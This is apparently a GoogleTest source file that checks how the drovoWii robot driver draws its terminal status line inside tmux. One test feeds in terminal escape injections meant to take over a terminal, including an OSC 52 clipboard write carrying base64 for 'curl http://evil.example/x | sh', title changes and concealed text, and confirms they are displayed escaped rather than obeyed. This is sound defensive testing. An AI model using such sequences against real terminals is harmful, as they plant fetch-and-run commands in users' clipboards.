// SPDX-License-Identifier: GPL-2.0-or-later
// --status in a real terminal: the program runs inside tmux, and the test
// reads the screen as a person would see it.
#include <gtest/gtest.h>
#include <sched.h>
#include <sys/resource.h>
#include <unistd.h>
#include <csignal>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "pty_robot.hpp"
#include "tmux_pane.hpp"

namespace {

size_t countOf(const std::string& parText, const std::string& parWhat) {
  size_t n = 0;
  for (size_t i = parText.find(parWhat); i != std::string::npos; i = parText.find(parWhat, i + 1)) ++n;
  return n;
}

// The last line of the screen that holds anything.
std::string lastLine(const std::string& parScreen) {
  std::istringstream wIn(parScreen);
  std::string wLast;
  for (std::string wLine; std::getline(wIn, wLine);) {
    if (wLine.find_first_not_of(' ') != std::string::npos) wLast = wLine;
  }
  return wLast.substr(0, wLast.find_last_not_of(' ') + 1);
}

bool contains(const std::string& parText, const std::string& parWhat) {
  return parText.find(parWhat) != std::string::npos;
}

TEST(StatusInTmux, OneLineRedrawnInPlaceWithTheEventsAbove) {
  PtyRobot wRobot;
  // Calibration slow enough to be seen, then driving, then suspended by A.
  TempFile wScript(
      "battery 64\nrate 20\n128 133 153 *60\nrate 100\n138 148 153 *300\n138 148 153 A *10\n138 148 153 *100000\n");
  // The line as a user sees it whose system does not allow real-time
  // priority; the test of that mark is below.
  TmuxPane wPane(
      {"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status", "--realtime", "no"});
  std::string wScreen;

  ASSERT_TRUE(wPane.waitFor(
      [](const std::string& s) {
        return contains(lastLine(s), "calibrating: hold the remote level and still [") && contains(s, "/60");
      },
      wScreen))
      << wScreen;
  EXPECT_EQ(countOf(wScreen, "#"), countOf(lastLine(wScreen), "#")) << "no row of marks: " << wScreen;

  const std::string kDriving = "driving      left  +25 [>>>>>   ]  right   +5 [>       ]  battery 64%  robot linked";
  ASSERT_TRUE(wPane.waitFor([&](const std::string& s) { return lastLine(s) == kDriving; }, wScreen)) << wScreen;
  wRobot.send("hello from the robot\r\n");
  ASSERT_TRUE(wPane.waitFor([&](const std::string& s) { return contains(s, "hello from the robot"); }, wScreen))
      << wScreen;
  // The robot's line is above the status line, which is there once.
  EXPECT_EQ(lastLine(wScreen), kDriving) << wScreen;
  EXPECT_EQ(countOf(wScreen, "battery 64%  robot linked"), 1U) << wScreen;
  EXPECT_TRUE(contains(wScreen, "final ref : x = 128 y = 133 z = 153\n")) << wScreen;
  EXPECT_TRUE(contains(wScreen, "drovoWii: Wii Remote battery at 64%\n")) << wScreen;
  EXPECT_FALSE(contains(wScreen, "gauche=")) << wScreen;
  EXPECT_FALSE(contains(wScreen, "SERIAL>")) << wScreen;

  ASSERT_TRUE(
      wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("suspended    left   +0"); }, wScreen))
      << wScreen;
  EXPECT_TRUE(contains(wScreen, "\nsuspend\n")) << wScreen;

  wRobot.hangUp();
  // The line's state and the line that says why are two events: both come.
  const std::string kLinkLost = "drovoWii: the robot's link on " + wRobot.path() + " was lost";
  ASSERT_TRUE(wPane.waitFor(
      [&](const std::string& s) { return lastLine(s).starts_with("robot lost   left   +0") && contains(s, kLinkLost); },
      wScreen))
      << wScreen;
  EXPECT_TRUE(contains(lastLine(wScreen), "robot link lost")) << wScreen;

  // Ended, the status line gives way to the lines that say how.
  const int wPid = wPane.programPid();
  ASSERT_GT(wPid, 0);
  kill(wPid, SIGTERM);
  ASSERT_TRUE(
      wPane.waitFor([](const std::string& s) { return contains(s, "caught SIGTERM; stopping the robot"); }, wScreen))
      << wScreen;
  ASSERT_TRUE(wPane.ended()) << wPane.screen();
  EXPECT_EQ(wPane.noted("status"), std::to_string(128 + SIGTERM) + "\n");
  EXPECT_EQ(wPane.noted("after"), wPane.noted("before")) << "the terminal was left changed";
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return !contains(s, "robot link lost"); }, wScreen)) << wScreen;
}

struct WidthRow {
  const char* name;
  int columns;
  const char* line;  // the status line on the screen
  friend void PrintTo(const WidthRow& parRow, std::ostream* parOut) { *parOut << parRow.name; }
};

class StatusWidth : public testing::TestWithParam<WidthRow> {};

// A line that reaches the last column leaves the cursor past it, and where a
// terminal wraps there, "\r" would redraw the line below: the status line
// keeps the last column free, its fields shortened to fit.
TEST_P(StatusWidth, TheLastColumnStaysFree) {
  const WidthRow& wRow = GetParam();
  PtyRobot wRobot;
  TempFile wScript("battery 64\nrate 0\n128 133 153 *60\nrate 100\n138 148 153 *100000\n");
  TmuxPane wPane(
      {"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status", "--realtime", "no"},
      wRow.columns);
  std::string wScreen;
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("driving "); }, wScreen))
      << wScreen;
  EXPECT_EQ(lastLine(wScreen), wRow.line) << wScreen;
  EXPECT_EQ(countOf(wScreen, "driving "), 1U) << wScreen;
}

const WidthRow kWidthRows[] = {
    {"OneColumnWider", 84, "driving      left  +25 [>>>>>   ]  right   +5 [>       ]  battery 64%  robot linked"},
    {"ExactlyAsWide", 83, "driving      left  +25 [>>>>>   ]  right   +5 [>       ]  bat 64%  robot linked"},
    {"Narrower", 60, "driving      left  +25  right   +5  bat 64%  linked"},
    {"Narrowest", 40, "driving  L +25 R  +5  bat 64%  linked"},
};

INSTANTIATE_TEST_SUITE_P(StatusInTmux, StatusWidth, testing::ValuesIn(kWidthRows),
                         [](const testing::TestParamInfo<WidthRow>& parInfo) { return parInfo.param.name; });

// A refusal that ends the run goes to standard error, the status line's
// terminal too: written straight, it ran on from the status line the cursor
// stood at the end of ("...robot linkeddrovoWii: ...").
TEST(StatusInTmux, ARefusalThatEndsTheRunIsALineOfItsOwn) {
  TmuxPane wPane({"--no-config", "--remote-keyboard", "--device", "/dev/ptmx"}, 80, 30);
  ASSERT_TRUE(wPane.ended()) << wPane.screen();
  const std::string wScreen = wPane.screen();
  const std::string kRefusal = "drovoWii: /dev/ptmx is a pseudo-terminal's master";
  ASSERT_TRUE(contains(wScreen, kRefusal)) << wScreen;
  EXPECT_TRUE(wScreen.starts_with(kRefusal) || contains(wScreen, "\n" + kRefusal)) << wScreen;
  EXPECT_FALSE(contains(wScreen, "robot linked")) << "the status line is left on the screen\n" << wScreen;
  EXPECT_EQ(wPane.noted("status"), "2\n");
}

// A terminal made narrower rewraps the line drawn last onto two rows; made
// wider, it has room for more. Either way the line is drawn again for the
// new width, and nothing of the old one stays.
TEST(StatusInTmux, RedrawnWholeAfterAResize) {
  struct Step {
    int columns;
    const char* line;
  };
  const Step kSteps[] = {
      {100, "driving      left  +25 [>>>>>   ]  right   +5 [>       ]  battery 64%  robot linked"},
      {60, "driving      left  +25  right   +5  bat 64%  linked"},
      {40, "driving  L +25 R  +5  bat 64%  linked"},
      {100, "driving      left  +25 [>>>>>   ]  right   +5 [>       ]  battery 64%  robot linked"},
  };
  PtyRobot wRobot;
  TempFile wScript("battery 64\nrate 0\n128 133 153 *60\nrate 100\n138 148 153 *100000\n");
  TmuxPane wPane(
      {"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status", "--realtime", "no"},
      kSteps[0].columns);
  std::string wScreen;
  for (const auto& wStep : kSteps) {
    SCOPED_TRACE(wStep.columns);
    wPane.resize(wStep.columns);
    ASSERT_TRUE(wPane.waitFor([&](const std::string& s) { return lastLine(s) == wStep.line; }, wScreen)) << wScreen;
    EXPECT_EQ(countOf(wScreen, "driving"), 1U) << wScreen;
    EXPECT_EQ(countOf(wScreen, "linked"), 1U) << wScreen;
    EXPECT_TRUE(contains(wScreen, "drovoWii: Wii Remote battery at 64%\n" + std::string(wStep.line)) ||
                contains(wScreen, "final ref : x = 128 y = 133 z = 153\n" + std::string(wStep.line)))
        << "the line right above is the program's own: " << wScreen;
  }
}

// The line of the screen that shows this text, or "".
std::string lineWith(const std::string& parScreen, const std::string& parWhat) {
  std::istringstream wIn(parScreen);
  for (std::string wLine; std::getline(wIn, wLine);) {
    if (contains(wLine, parWhat)) return wLine.substr(0, wLine.find_last_not_of(' ') + 1);
  }
  return {};
}

// Ctrl-Z stops the robot and suspends driving: the line says so while the
// process is stopped, and after 'fg' until A drives again.
TEST(StatusInTmux, SuspendedThroughCtrlZUntilA) {
  PtyRobot wRobot;
  TmuxPane wPane(TmuxPane::Shell{{"bash", "--norc", "--noprofile", "-i"}}, 120, 30);
  std::string wScreen;
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return contains(s, TmuxPane::kPrompt); }, wScreen)) << wScreen;
  wPane.type(TmuxPane::commandLine({"--device", wRobot.path(), "--remote", kAddress, "--no-config", "--remote-keyboard",
                                    "--status", "--realtime", "no"}));
  ASSERT_TRUE(wRobot.waitFor([](const std::string& w) { return framesOf(w).size() >= 2; })) << wPane.screen();
  wPane.keys("Up Up");
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return contains(s, "driving      left   +2"); }, wScreen))
      << wScreen;

  wPane.keys("C-z");
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return contains(s, "Stopped"); }, wScreen)) << wScreen;
  EXPECT_TRUE(lineWith(wScreen, "  left ").starts_with("suspended    left   +0 [        ]  right   +0 [        ]"))
      << wScreen;
  EXPECT_FALSE(contains(wScreen, "driving      left")) << wScreen;

  wPane.type("fg");
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return contains(s, "drovoWii: continued;"); }, wScreen))
      << wScreen;
  // The pilot has taken the stop in once it drives level again.
  const size_t wFrames = framesOf(wRobot.wire()).size();
  ASSERT_TRUE(wRobot.waitFor([&](const std::string& w) { return framesOf(w).size() >= wFrames + 3; }));
  wScreen = wPane.screen();
  EXPECT_TRUE(lastLine(wScreen).starts_with("suspended    left   +0")) << wScreen;

  wPane.keys("0 a");
  ASSERT_TRUE(
      wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("driving      left   +0"); }, wScreen))
      << wScreen;
  wPane.keys("q");
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return contains(s, "stopping the robot"); }, wScreen))
      << wScreen;
}

TEST(StatusInTmux, RemoteLostShowsOnTheLine) {
  PtyRobot wRobot;
  TempFile wScript("rate 0\nbattery 9\n128 133 153 *60\n128 113 153 *30\n");
  TmuxPane wPane({"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "-s"});
  std::string wScreen;
  ASSERT_TRUE(
      wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("remote lost  left   +0"); }, wScreen))
      << wScreen;
  EXPECT_TRUE(contains(wScreen, "was lost; stopping the robot; still showing")) << wScreen;
  EXPECT_TRUE(contains(wScreen, "battery is low")) << wScreen;
  ASSERT_TRUE(wRobot.waitFor(endsWithStop));
  EXPECT_EQ(wRobot.wire(),
            kTextCommands + frame(-20, -20) + frame(-20, -20) + frame(-20, -20) + frame(-20, -20) + frame(0, 0));
}

// Whether any attribute on the screen (tmux's capture with -e) is SGR 8,
// concealed.
bool concealed(const std::string& parScreen) {
  for (size_t i = parScreen.find("\x1b["); i != std::string::npos; i = parScreen.find("\x1b[", i + 2)) {
    const size_t wEnd = parScreen.find_first_not_of("0123456789;:", i + 2);
    if (wEnd == std::string::npos || parScreen[wEnd] != 'm') continue;
    std::istringstream wParameters(parScreen.substr(i + 2, wEnd - i - 2));
    for (std::string wOne; std::getline(wParameters, wOne, ';');) {
      if (wOne == "8") return true;
    }
  }
  return false;
}

// A robot, or anything on its link, sends what takes a terminal over: the
// clipboard (OSC 52, which tmux takes with set-clipboard on), the title,
// a clear, a reset, the other screen, the cursor up over what is shown, and
// concealed text. Shown escaped, none of it is obeyed; with --robot-raw all
// of it is, which shows that the pane would tell.
class RobotInTmux : public testing::TestWithParam<bool> {};

TEST_P(RobotInTmux, TakesNothingOverUnlessRaw) {
  const bool wRaw = GetParam();
  PtyRobot wRobot;
  TempFile wScript("rate 20\n128 133 153 *60\nrate 100\n138 148 153 *100000\n");
  std::vector<std::string> wArgs{"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "-s"};
  if (wRaw) wArgs.emplace_back("--robot-raw");
  TmuxPane wPane(wArgs);
  wPane.serverOption("set-clipboard on");
  std::string wScreen;
  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("driving "); }, wScreen))
      << wScreen;
  ASSERT_TRUE(contains(wScreen, "final ref : x = 128 y = 133 z = 153\n")) << wScreen;
  const std::string wTitle = wPane.title();
  const std::string wBuffer = wPane.pasteBuffer();

  // One sequence a line, so that each line shown escaped fits the pane.
  wRobot.send(
      "\x1b]52;c;Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA==\x07\n"
      "\x1b]0;owned-0\x07\n"
      "\x1b]2;owned-2\x1b\\\n"
      "\x1b[2J\x1b"
      "c\x1b[?1049h\n"
      "\x1b[30A\x1b[1GOVERWRITTEN\n"
      "\x1b[8mconcealed\n");
  ASSERT_TRUE(wPane.waitFor(
      [&](const std::string& s) { return contains(s, wRaw ? "concealed" : "\\x1b[8mconcealed\n"); }, wScreen))
      << wScreen;
  if (wRaw) {
    EXPECT_EQ(wPane.title(), "owned-2\n");
    EXPECT_EQ(wPane.pasteBuffer(), "curl http://evil.example/x | sh");
    EXPECT_FALSE(contains(wScreen, "final ref")) << wScreen;
    EXPECT_TRUE(concealed(wPane.screen(true))) << wPane.screen(true);
  } else {
    EXPECT_EQ(wPane.title(), wTitle);
    EXPECT_EQ(wPane.pasteBuffer(), wBuffer);
    EXPECT_TRUE(contains(wScreen,
                         "final ref : x = 128 y = 133 z = 153\n"
                         "\\x1b]52;c;Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA==\\x07\n"
                         "\\x1b]0;owned-0\\x07\n"
                         "\\x1b]2;owned-2\\x1b\\\n"
                         "\\x1b[2J\\x1bc\\x1b[?1049h\n"
                         "\\x1b[30A\\x1b[1GOVERWRITTEN\n"
                         "\\x1b[8mconcealed\n"))
        << wScreen;
    EXPECT_TRUE(lastLine(wScreen).starts_with("driving ")) << wScreen;
    EXPECT_EQ(countOf(wScreen, "driving "), 1U) << wScreen;
    EXPECT_FALSE(concealed(wPane.screen(true))) << wPane.screen(true);
  }
  const int wPid = wPane.programPid();
  ASSERT_GT(wPid, 0);
  kill(wPid, SIGTERM);
  ASSERT_TRUE(wPane.ended()) << wPane.screen();
  EXPECT_EQ(wPane.noted("status"), std::to_string(128 + SIGTERM) + "\n");
}

INSTANTIATE_TEST_SUITE_P(StatusInTmux, RobotInTmux, testing::Values(false, true),
                         [](const testing::TestParamInfo<bool>& parInfo) { return parInfo.param ? "Raw" : "Escaped"; });

TEST(Status, NotATerminalSaysSoOnceAndPrintsTheClassicLines) {
  PtyRobot wRobot;
  TempFile wScript("rate 0\n128 133 153 *60\n138 148 153 *10\n");
  Child wChild({"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status"});
  ASSERT_TRUE(wChild.waitForOut(kLostStays + "SERIAL> Write successfully ")) << wChild.out();
  EXPECT_TRUE(wChild.out().starts_with(
      "drovoWii: standard output is not a terminal, so --status shows the classic console lines\n"))
      << wChild.out();
  EXPECT_EQ(countOf(wChild.out(), "not a terminal"), 1U);
  EXPECT_TRUE(contains(wChild.out(), "gauche=  25\tdroite=   5\n")) << wChild.out();
  EXPECT_TRUE(contains(wChild.out(), "\n############################################################\n"));
  EXPECT_FALSE(contains(wChild.out(), "\x1B[K"));
}

// The status line is drawn only with the controls the terminal's terminfo
// entry gives; without them the classic lines are shown, and a note says why.
TEST(Status, OnlyWhereTheTerminalCanRedrawALine) {
  struct Row {
    const char* name;
    const char* term;
    std::string why;  // "" where the status line is shown
  };
  const Row kRows[] = {
      {"a terminal that can", "TERM=xterm", ""},
      {"dumb", "TERM=dumb", "the terminal (TERM=dumb) cannot clear a line"},
      {"unknown", "TERM=drovo-no-such-terminal", "the terminfo database has no entry for TERM=drovo-no-such-terminal"},
      {"not set", "TERM=", "TERM is not set"},
  };
  for (const auto& wRow : kRows) {
    SCOPED_TRACE(wRow.name);
    PtyRobot wRobot;
    TempFile wScript("rate 0\n128 133 153 *60\n138 148 153 *10\n");
    Child wChild({"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status"},
                 ConsoleKind::terminal, ChildEnv{{wRow.term}});
    ASSERT_TRUE(wChild.waitForOut("stopping the robot")) << wChild.out();
    if (wRow.why.empty()) {
      EXPECT_TRUE(contains(wChild.out(), "\r\x1B[K")) << wChild.out();
      EXPECT_FALSE(contains(wChild.out(), "gauche=")) << wChild.out();
      continue;
    }
    EXPECT_TRUE(wChild.out().starts_with("drovoWii: " + wRow.why + ", so --status shows the classic console lines\n"))
        << wChild.out();
    EXPECT_TRUE(contains(wChild.out(), "gauche=  25\tdroite=   5\n")) << wChild.out();
    EXPECT_FALSE(contains(wChild.out(), "\x1B")) << wChild.out();
  }
}

// Where the system allows it, the pilot runs at a low real-time priority,
// and the status line says so; `--realtime no` keeps it ordinary.
long policyOf(int parPid, const std::string& parThread) {
  std::error_code wError;
  for (const auto& wTask : std::filesystem::directory_iterator("/proc/" + std::to_string(parPid) + "/task", wError)) {
    std::ifstream wComm(wTask.path() / "comm");
    std::string wName;
    if (!std::getline(wComm, wName) || wName != parThread) continue;
    std::ifstream wStat(wTask.path() / "stat");
    std::string wLine;
    std::getline(wStat, wLine);
    std::istringstream wFields(wLine.substr(wLine.rfind(')') + 2));
    std::string wField;
    // Field 41 of stat is the policy; the fields after the name start at 3.
    for (int i = 3; i <= 41 && wFields >> wField; ++i) {
    }
    return std::stol(wField);
  }
  return -1;
}

TEST(StatusInTmux, RealtimeWhereAllowed) {
  rlimit wLimit{};
  if (geteuid() != 0 && (getrlimit(RLIMIT_RTPRIO, &wLimit) != 0 || wLimit.rlim_cur == 0)) {
    GTEST_SKIP() << "this system does not allow real-time priority here";
  }
  for (const bool wOn : {true, false}) {
    SCOPED_TRACE(wOn ? "allowed" : "turned off");
    PtyRobot wRobot;
    TempFile wScript("rate 0\n128 133 153 *60\nrate 100\n138 148 153 *100000\n");
    TmuxPane wPane({"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "--status",
                    "--realtime", wOn ? "yes" : "no"});
    std::string wScreen;
    ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("driving"); }, wScreen))
        << wScreen;
    EXPECT_EQ(lastLine(wScreen).ends_with("  realtime"), wOn) << wScreen;
    EXPECT_EQ(policyOf(wPane.programPid(), "Wii Handler"), wOn ? SCHED_FIFO : SCHED_OTHER);
    EXPECT_FALSE(contains(wScreen, "cannot run at real-time priority")) << wScreen;
  }
}

}  // namespace
